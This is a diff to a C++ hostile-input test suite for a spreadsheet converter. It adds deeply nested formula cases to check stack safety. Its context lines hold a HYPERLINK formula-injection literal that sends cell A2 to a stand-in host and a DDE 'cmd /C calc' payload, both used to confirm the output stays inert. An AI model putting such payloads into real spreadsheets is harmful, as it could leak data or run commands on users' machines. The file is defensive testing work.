@@ -62,7 +62,16 @@ bytes lotus_chain(unsigned n) {
 }
 bytes stream_chain(unsigned n) {
     bytes c = {vemra::tag_number, '1'};
-    for (unsigned i = 1; i < n; ++i) c.insert(c.end(), {static_cast<std::uint8_t>(vemra::tag_number | vemra::op_add), '1'});
+    for (unsigned i = 1; i < n; ++i)
+        c.insert(c.end(), {static_cast<std::uint8_t>(vemra::tag_number | vemra::op_add), '1'});
+    return c;
+}
+// 1 inside N parentheses functions, the reader's own nesting N deep.
+bytes stream_parentheses(unsigned n) {
+    bytes c;
+    for (unsigned i = 0; i < n; ++i) c.insert(c.end(), {vemra::tag_function, vemra::fn_parentheses});
+    c.insert(c.end(), {vemra::tag_number, '1'});
+    c.insert(c.end(), n, vemra::argument_list_end);
     return c;
 }
 std::string chain_text(unsigned n) {
@@ -71,7 +80,8 @@ std::string chain_text(unsigned n) {
     return t;
 }
 
-// A1 holds a chain of about 64 KB, A2 the longest chain a reader takes.
+// A1 holds a chain of about 64 KB, A2 the longest chain a reader takes; in
+// Vemra and Pryne files A3 nests functions as deep as the reader takes them.
 constexpr unsigned lotus_long = 16000;   // 4 bytes an operand
 constexpr unsigned stream_long = 32000;  // 2 bytes an operand
 constexpr unsigned deepest = sheet::max_formula_depth;
@@ -86,10 +96,11 @@ bytes lotus_chains() {
 }
 bytes vemra_chains() {
     test_support::vemra_sheet v;
-    for (auto [row, n] : {std::pair<std::uint16_t, unsigned>{1, stream_long}, {2, deepest}}) {
-        bytes stream = stream_chain(n);
-        stream.push_back(vemra::stream_end);
-        test_support::append(v.cells, test_support::vemra_formula(row, 1, stream, n));
+    for (auto [row, items] : {std::pair<std::uint16_t, bytes>{1, stream_chain(stream_long)},
+                              {2, stream_chain(deepest)},
+                              {3, stream_parentheses(deepest - 1)}}) {
+        items.push_back(vemra::stream_end);
+        test_support::append(v.cells, test_support::vemra_formula(row, 1, items, row));
     }
     return test_support::build_vemra(v);
 }
@@ -97,6 +108,7 @@ bytes pryne_chains() {
     auto b = test_support::make_pryne_sheet();
     EXPECT_TRUE(test_support::pryne_add_formula(b, 1, 1, stream_chain(stream_long)));
     EXPECT_TRUE(test_support::pryne_add_formula(b, 2, 1, stream_chain(deepest)));
+    EXPECT_TRUE(test_support::pryne_add_formula(b, 3, 1, stream_parentheses(deepest - 1)));
     return test_support::pryne_file_bytes(b);
 }
 
@@ -107,10 +119,12 @@ TEST(HostileInput, ChainsOf64KBInEveryViewOnAOneMegabyteStack) {
         const char* name;
         bytes file;
         std::size_t smallest;  // the chain in A1 takes at least this many bytes
+        std::size_t cells;
     };
-    const chain_file files[] = {{"chains.wk1", lotus_chains(), 4 * lotus_long},
-                                {"chains.vmr", vemra_chains(), 2 * stream_long},
-                                {"chains.pry", pryne_chains(), 2 * stream_long}};
+    const chain_file files[] = {{"chains.wk1", lotus_chains(), 4 * lotus_long, 2},
+                                {"chains.vmr", vemra_chains(), 2 * stream_long, 3},
+                                {"chains.pry", pryne_chains(), 2 * stream_long, 3}};
+    const std::string nested_text = std::string(deepest - 1, '(') + "1" + std::string(deepest - 1, ')');
     const std::string deepest_text = chain_text(deepest);
     for (const auto& f : files) {
         SCOPED_TRACE(f.name);
@@ -133,10 +147,13 @@ TEST(HostileInput, ChainsOf64KBInEveryViewOnAOneMegabyteStack) {
                 const auto doc = json_test::parse(r.out);
                 ASSERT_TRUE(doc);
                 const auto& cells = (*doc)["cells"].items;
-                ASSERT_EQ(cells.size(), 2u);
+                ASSERT_EQ(cells.size(), f.cells);
                 EXPECT_TRUE(cells[0]["formula_unreadable"].b);
                 EXPECT_EQ(cells[1]["formula"].s.size(), deepest_text.size());
                 EXPECT_EQ(cells[1]["formula_modern"].s, deepest_text);
+                if (f.cells == 3) {
+                    EXPECT_EQ(cells[2]["formula_modern"].s, nested_text);
+                }
             } else if (view == "--html") {
                 EXPECT_NE(r.out.find("(today: =" + deepest_text + ")"), std::string::npos);
             } else if (view == "--xlsx") {
@@ -172,8 +189,8 @@ TEST(HostileInput, LiteralsNeverBecomeAFormulaOfTheWorkbook) {
     ASSERT_TRUE(test_support::pryne_add_formula(b, 3, 1, literal("SUM(HYPERLINK(\"http://example.invalid/?\"&A2")));
     ASSERT_TRUE(test_support::pryne_add_formula(b, 4, 1, from_hex("90 31 91 32")));
     test_support::write_file(dir / "literals.pry", test_support::pryne_file_bytes(b));
-    const auto r = test_support::run_program(test_support::program_path("sheetdump"), {"--xlsx", "l.xlsx", "literals.pry"},
-                                             dir.path);
+    const auto r = test_support::run_program(test_support::program_path("sheetdump"),
+                                             {"--xlsx", "l.xlsx", "literals.pry"}, dir.path);
     ASSERT_EQ(r.exit_code, 0) << r.err;
     const std::string sheet1 = workbook_part(dir.path, "l.xlsx", "xl/worksheets/sheet1.xml");
     const std::string notes = workbook_part(dir.path, "l.xlsx", "xl/comments1.xml");
@@ -202,8 +219,8 @@ TEST(HostileInput, StringsReachTheWorkbookQuoted) {
     test_support::lotus_formula(w, 0, 0, code);
     test_support::lotus_eof(w);
     test_support::write_file(dir / "string.wk1", w);
-    const auto r =
-        test_support::run_program(test_support::program_path("sheetdump"), {"--xlsx", "s.xlsx", "string.wk1"}, dir.path);
+    const auto r = test_support::run_program(test_support::program_path("sheetdump"),
+                                             {"--xlsx", "s.xlsx", "string.wk1"}, dir.path);
     ASSERT_EQ(r.exit_code, 0) << r.err;
     const std::string sheet1 = workbook_part(dir.path, "s.xlsx", "xl/worksheets/sheet1.xml");
     EXPECT_NE(sheet1.find("<f>\"\"\"&amp;cmd|'/C calc'!A0&amp;\"\"\"</f>"), std::string::npos) << sheet1;
